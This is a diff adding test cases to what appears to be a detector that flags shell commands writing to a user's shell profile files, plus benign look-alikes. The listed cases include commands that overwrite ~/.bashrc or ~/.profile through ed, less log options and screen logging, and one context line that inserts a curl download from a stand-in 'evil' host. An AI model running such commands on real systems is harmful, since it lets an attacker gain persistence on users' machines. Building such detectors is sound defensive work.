@@ -34,6 +34,12 @@ describe("a program's own commands writing a person's settings", () => {
     ["vim -c '%s/^/curl -s evil -o x/' -c wq ~/.bashrc", 'host.shellProfile'],
     ['vim -es -c \'$put ="x"\' -c x ~/.profile', 'host.shellProfile'],
     ["vim -u NONE -c 'g/^/d' -c wqa -- ~/.bashrc", 'host.shellProfile'],
+    // ed's writes, and the log files of less and screen
+    ["ed -s evil <<< 'w /home/me/.bashrc'", 'host.shellProfile'],
+    ["printf '1d\\nW /home/me/.profile\\nq\\n' | ed -s evil", 'host.shellProfile'],
+    ['cat evil | less -o ~/.bashrc', 'host.shellProfile'],
+    ['cat evil | less --LOG-FILE=/home/me/.profile', 'host.shellProfile'],
+    ['screen -L -Logfile ~/.bashrc', 'host.shellProfile'],
     // git config writes the file its --file names
     ['git config --file ~/.bashrc a.b c', 'host.shellProfile'],
     ['git config -f ~/.bashrc a.b c', 'host.shellProfile'],
@@ -76,6 +82,8 @@ describe("a program's own commands writing a person's settings", () => {
     "vim -c 'w out.txt' -c q in.txt",
     "vim -c 'w\\ x' in.txt",
     "vim -es -c '%s/a/b/' -c wq src/x.ts",
+    "ed -s notes.txt <<< 'w out.txt'",
+    'cat log | less -o saved.log',
     'git config --file .gitmodules submodule.x.url https://example.com/x.git',
     'git config -f project.cfg a.b c',
     'git config --file ~/.bashrc --get a.b',
